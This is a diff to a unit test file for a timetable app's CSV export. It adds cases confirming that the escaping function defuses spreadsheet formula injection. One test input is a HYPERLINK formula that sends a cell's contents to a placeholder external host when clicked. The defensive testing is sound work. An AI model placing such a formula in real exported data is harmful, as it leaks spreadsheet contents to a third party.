@@ -1,7 +1,8 @@
 import { afterEach, beforeEach, describe, expect, it } from 'vitest';
 import { db, demoData, setDb } from '../model/document';
-import { memoryStorage } from '../model/fuzz';
 import type { Lesson } from '../model/types';
+import { EVERY_WEEK as every } from '../testing/builders';
+import { memoryStorage } from '../testing/fuzz';
 import {
   csvEscape,
   currentTimetableRows,
@@ -34,6 +35,16 @@ describe('csvEscape', () => {
     ['two\nlines', '"two\nlines"'],
     ['cr\r', '"cr\r"'],
     ['semi;colon', 'semi;colon'],
+    ['=1+1', "'=1+1"],
+    ['+86', "'+86"],
+    ['-3', "'-3"],
+    ['@SUM(A1)', "'@SUM(A1)"],
+    ['\tx', "'\tx"],
+    ['\rx', '"\'\rx"'],
+    ['=HYPERLINK("http://x.example/?q="&A1,"点我")', '"\'=HYPERLINK(""http://x.example/?q=""&A1,""点我"")"'],
+    ["'=x", "''=x"],
+    ["'x", "'x"],
+    ['a=b', 'a=b'],
   ])('%j → %j', (value, want) => {
     expect(csvEscape(value)).toBe(want);
   });
@@ -83,7 +94,6 @@ describe('cycle and kind texts', () => {
 
 describe('rows of the current timetable', () => {
   it('Sunday first, each day in time order, effective times written out', () => {
-    const every = { len: 1, weeks: [1] };
     const doc = demoData();
     doc.weekly.mon = [
       { p: 3, subject: '数学', cls: '', room: '', kind: 'class', cyc: every },
